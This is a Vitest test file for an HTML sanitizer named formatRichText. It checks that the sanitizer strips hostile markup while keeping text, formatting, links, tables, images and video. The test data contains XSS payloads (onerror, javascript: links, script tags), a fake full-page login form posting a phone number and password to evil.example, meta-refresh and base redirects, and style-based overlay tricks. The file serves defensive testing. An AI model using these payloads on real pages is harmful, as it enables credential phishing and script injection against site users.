// @vitest-environment jsdom
import { describe, it, expect } from 'vitest';
import { formatRichText } from './formatRichText';

describe('formatRichText', () => {
  // One input mixes an inline handler, a failing image, a script element and a script link, so a
  // single pass has to deal with them together.
  it('removes scripts and handlers, then fits the images', () => {
    const out = formatRichText(
      '<p onclick="x()">hi</p><img src="x" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">l</a>',
    );
    expect(out).not.toMatch(/onerror|onclick|<script|javascript:/i);
    // The exact text also fixes the order of the result: style comes first, then the kept src,
    // then the added empty alt.
    expect(out).toContain('<img style="max-width:100%;display:block;" src="x" alt="" />');
  });
  it('marks a picture without a text alternative decorative and keeps one that has it', () => {
    // toBe compares the whole output, so the second picture's own alt must neither be emptied nor
    // doubled.
    expect(formatRichText('<img src="a.png"><img src="b.png" alt="茶园">')).toBe(
      '<img style="max-width:100%;display:block;" src="a.png" alt="" /><img style="max-width:100%;display:block;" src="b.png" alt="茶园" />',
    );
  });
  it('keeps an existing image style behind the fitting rules', () => {
    // The fitting rules stand first and the author's width follows them, in one style attribute.
    expect(formatRichText('<img src="a.png" style="width:20px">')).toContain(
      'style="max-width:100%;display:block;width:20px"',
    );
  });
});

describe('the rich-text profile', () => {
  // A description that covers the page with a fake login form sending to another address.
  const overlay =
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.example/steal" method="post">' +
    '<input name="phone"><input type="password" name="pwd"><button>登录</button><select><option>1</option></select><textarea></textarea></form></div>';

  // Each row pairs hostile markup with a pattern of what may not survive. Several patterns include
  // the foreign host, so dropping a tag but leaking its address would still fail.
  it.each([
    [
      'a covering form',
      overlay,
      /<form|<input|<button|<select|<textarea|position|z-index|inset|evil\.example/i,
    ],
    [
      'document-level tags',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css"><style>body{display:none}</style><p>x</p>',
      /<base|<meta|<link|<style|evil\.example/i,
    ],
    [
      'frames and plugins',
      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x"><svg><a href="x"></a></svg>',
      /<iframe|<object|<embed|<svg/i,
    ],
    [
      'lifting styles',
      '<p style="transform:translate(0,-500px);top:0;left:0;margin-top:-900px;float:left;background:url(https://evil.example/t.png)">x</p>',
      /transform|top:|left:|margin-top|url\(/i,
    ],
  ])('drops %s', (_label, html, banned) => {
    // This checks absence alone; harmless text such as the 'x' in a paragraph may remain.
    expect(formatRichText(html)).not.toMatch(banned);
  });

  // The counterpart to the table above: a profile that stripped everything would pass those rows
  // but fail here.
  it('keeps text, formatting, pictures from other hosts, links, tables and video', () => {
    const out = formatRichText(
      '<h3>标题</h3><p style="color:red;text-align:center;font-size:16px">正文<b>粗</b><i>斜</i></p>' +
        '<a href="https://example.com/a">链接</a><table><tr><td colspan="2">格</td></tr></table>' +
        '<img src="https://img.example/p.png" alt="图"><video src="https://cdn.example/v.mp4" controls></video>',
    );
    expect(out).toContain('<h3>标题</h3>');
    expect(out).toContain('style="color:red;text-align:center;font-size:16px"');
    expect(out).toContain('<b>粗</b><i>斜</i>');
    expect(out).toContain('href="https://example.com/a"');
    // The input link has no rel, so the value must have been added during formatting.
    expect(out).toContain('rel="noopener noreferrer"');
    expect(out).toContain('<td colspan="2">格</td>');
    expect(out).toContain('src="https://img.example/p.png"');
    // A bare controls attribute is written back as controls="".
    expect(out).toContain('<video src="https://cdn.example/v.mp4" controls="">');
  });
});
